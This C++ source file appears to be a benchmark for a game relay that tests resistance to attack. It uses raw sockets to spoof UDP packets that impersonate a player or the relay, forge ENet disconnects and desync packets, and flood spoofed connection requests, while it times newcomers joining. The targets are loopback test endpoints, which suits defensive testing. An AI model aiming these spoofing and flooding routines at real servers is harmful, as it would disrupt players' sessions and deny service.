#include "SiegeTransport.h"

#include <algorithm>
#include <array>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <random>
#include <sstream>
#include <thread>
#include <vector>

#include <arpa/inet.h>
#include <fmt/core.h>
#include <netinet/ip.h>
#include <netinet/udp.h>
#include <sys/socket.h>
#include <unistd.h>

#include "platform/online/relay/client/RelayClient.h"
#include "support/TestPlayer.h"

namespace vandoria::bench {
namespace {

using namespace std::chrono_literals;
using Clock = std::chrono::steady_clock;
using Bytes = std::vector<std::uint8_t>;

/// All that the relay numbers, and ENet's sessions.
constexpr int kRelayPeers = 3072;
constexpr int kSessions = 4;
constexpr auto kBurstAfter = 4s;
constexpr auto kEndingsAfter = 8s;
constexpr int kConnectsPerSecond = 1000;
constexpr auto kJoinPause = 500ms;
constexpr auto kJoinPatience = 5s;
constexpr int kNewcomers = 8;

/// An unsequenced packet of one byte, of a group far ahead of any that a match reaches: ENet then drops every later one
/// of the connection as too old.
const Bytes kUnsequencedFarAhead = {9 | 0x40, 1, 0, 0, 0x60, 0x00, 0, 1, 7};
/// An ending that names the relay's logic.
const Bytes kEndingOnPurpose = {4, 0xFF, 0, 0, 0, 0, 0, 7};

sockaddr_in SocketAddress(std::uint32_t host, std::uint16_t port) {
    sockaddr_in address{.sin_family = AF_INET, .sin_port = htons(port)};
    address.sin_addr.s_addr = htonl(host);
    return address;
}

sockaddr_in SocketAddress(const online::Endpoint& endpoint) {
    sockaddr_in address{.sin_family = AF_INET, .sin_port = htons(static_cast<std::uint16_t>(endpoint.port))};
    inet_pton(AF_INET, endpoint.host.c_str(), &address.sin_addr);
    return address;
}

/// A UDP datagram with whatever source the stranger likes.
void Spoof(int raw, const sockaddr_in& from, const sockaddr_in& to, const Bytes& payload) {
    struct [[gnu::packed]] Head {
        iphdr ip;
        udphdr udp;
    };
    Bytes datagram(sizeof(Head) + payload.size());
    Head head{};
    head.ip.version = 4;
    head.ip.ihl = 5;
    head.ip.ttl = 64;
    head.ip.protocol = IPPROTO_UDP;
    head.ip.tot_len = htons(static_cast<std::uint16_t>(datagram.size()));
    head.ip.saddr = from.sin_addr.s_addr;
    head.ip.daddr = to.sin_addr.s_addr;
    head.udp.source = from.sin_port;
    head.udp.dest = to.sin_port;
    head.udp.len = htons(static_cast<std::uint16_t>(sizeof(udphdr) + payload.size()));
    std::memcpy(datagram.data(), &head, sizeof(head));
    std::ranges::copy(payload, datagram.begin() + sizeof(head));
    sendto(raw, datagram.data(), datagram.size(), 0, reinterpret_cast<const sockaddr*>(&to), sizeof(to));
}

/// One command for each connection that a host of `peers` may number, in each session.
void SpoofEveryConnection(int raw, const sockaddr_in& from, const sockaddr_in& to, const Bytes& command, int peers) {
    for (int peer = 0; peer < peers; ++peer) {
        for (int session = 0; session < kSessions; ++session) {
            const auto header = static_cast<std::uint16_t>(peer | session << 12);
            Bytes datagram{static_cast<std::uint8_t>(header >> 8), static_cast<std::uint8_t>(header)};
            datagram.insert(datagram.end(), command.begin(), command.end());
            Spoof(raw, from, to, datagram);
        }
    }
}

/// ENet's connect as a stranger who will never hear the answer sends it.
Bytes ConnectNumbered(std::uint32_t connectId) {
    Bytes datagram{0x0F, 0xFF, 2 | 0x80, 0xFF, 0, 1, 0, 0, 0xFF, 0xFF};
    for (const std::uint32_t field : {1400u, 65536u, 2u, 0u, 0u, 5000u, 2u, 2u, connectId, 0u}) {
        for (int shift = 24; shift >= 0; shift -= 8) datagram.push_back(static_cast<std::uint8_t>(field >> shift));
    }
    return datagram;
}

bool WaitUntil(const std::atomic<bool>& stop, Clock::time_point when) {
    while (!stop && Clock::now() < when) std::this_thread::sleep_for(20ms);
    return !stop;
}

std::set<std::string> OwnSocketInodes() {
    std::set<std::string> inodes;
    for (const auto& entry : std::filesystem::directory_iterator("/proc/self/fd")) {
        std::error_code error;
        const std::string target = std::filesystem::read_symlink(entry.path(), error).string();
        if (!error && target.starts_with("socket:[")) inodes.insert(target.substr(8, target.size() - 9));
    }
    return inodes;
}

/// In the room, or out of patience.
std::optional<double> JoinOnce(const online::RelaySettings& access, int number) {
    online::RelayClient client;
    const auto start = Clock::now();
    if (!client.Connect(access) || !client.Wait(kJoinPatience)) return std::nullopt;
    client.Service();
    client.CreateRoom({.name = fmt::format("newcomer's room {}", number)});
    const bool joined =
        client.Wait(std::chrono::duration_cast<std::chrono::milliseconds>(kJoinPatience - (Clock::now() - start)));
    client.Service();
    if (!joined || !client.InRoom()) return std::nullopt;
    return std::chrono::duration<double, std::milli>(Clock::now() - start).count();
}

}  // namespace

std::set<int> OwnClientPorts() {
    const std::set<std::string> inodes = OwnSocketInodes();
    std::set<int> ports;
    std::ifstream table("/proc/net/udp");
    std::string line;
    std::getline(table, line);
    while (std::getline(table, line)) {
        std::istringstream fields(line);
        std::string slot, local, remote, state, queues, timer, retransmits, uid, timeout, inode;
        fields >> slot >> local >> remote >> state >> queues >> timer >> retransmits >> uid >> timeout >> inode;
        if (local.starts_with("00000000:") && inodes.contains(inode))
            ports.insert(std::stoi(local.substr(9), nullptr, 16));
    }
    return ports;
}

void AttackPlayer(const online::Endpoint& relay, int port, const std::atomic<bool>& stop, const Note& note) {
    if (port == 0) return note("the player's port was not found");
    const int raw = socket(AF_INET, SOCK_RAW, IPPROTO_RAW);
    if (raw < 0) return note("transport attacker has no raw socket");
    const sockaddr_in relayAddress = SocketAddress(relay);
    const sockaddr_in player = SocketAddress(INADDR_LOOPBACK, static_cast<std::uint16_t>(port));
    const auto start = Clock::now();
    if (WaitUntil(stop, start + kBurstAfter)) {
        SpoofEveryConnection(raw, player, relayAddress, kUnsequencedFarAhead, kRelayPeers);
        note("unsequenced burst sent as the player");
    }
    if (WaitUntil(stop, start + kEndingsAfter)) {
        SpoofEveryConnection(raw, relayAddress, player, kEndingOnPurpose, 1);
        note("endings sent to the player as the relay");
    }
    close(raw);
}

void FloodConnects(const online::Endpoint& relay, const std::atomic<bool>& stop, const Note& note) {
    const int raw = socket(AF_INET, SOCK_RAW, IPPROTO_RAW);
    if (raw < 0) return note("connect flooder has no raw socket");
    const sockaddr_in relayAddress = SocketAddress(relay);
    std::mt19937 random(7);
    // 127.100.0.0 to 127.199.255.255, which no other attacker uses.
    std::uniform_int_distribution<std::uint32_t> hosts(0x7F640000, 0x7FC7FFFF);
    std::uniform_int_distribution<std::uint32_t> ports(1024, 65535);
    const auto start = Clock::now();
    for (std::int64_t sent = 0; !stop; ++sent) {
        std::this_thread::sleep_until(start + sent * 1s / kConnectsPerSecond);
        const auto from = SocketAddress(hosts(random), static_cast<std::uint16_t>(ports(random)));
        Spoof(raw, from, relayAddress, ConnectNumbered(random()));
        if (sent % kConnectsPerSecond == 0) note("spoofed connects, thousands");
    }
    close(raw);
}

Figures JoinAsNewPlayers(const std::string& origin, const std::atomic<bool>& stop) {
    std::vector<online::RelaySettings> newcomers;
    for (int i = 0; i < kNewcomers; ++i)
        newcomers.push_back(TestPlayer(origin, fmt::format("newcomer {}", i)).RelayAccess());
    double slowest = 0;
    int missed = 0;
    int tries = 0;
    for (; !stop; ++tries) {
        const auto next = Clock::now() + kJoinPause;
        const std::optional<double> took = JoinOnce(newcomers[tries % kNewcomers], tries);
        if (took) slowest = std::max(slowest, *took);
        missed += took ? 0 : 1;
        std::this_thread::sleep_until(next);
    }
    return {{"tries", tries}, {"slowest_ms", std::lround(slowest)}, {"missed", missed}};
}

}  // namespace vandoria::bench
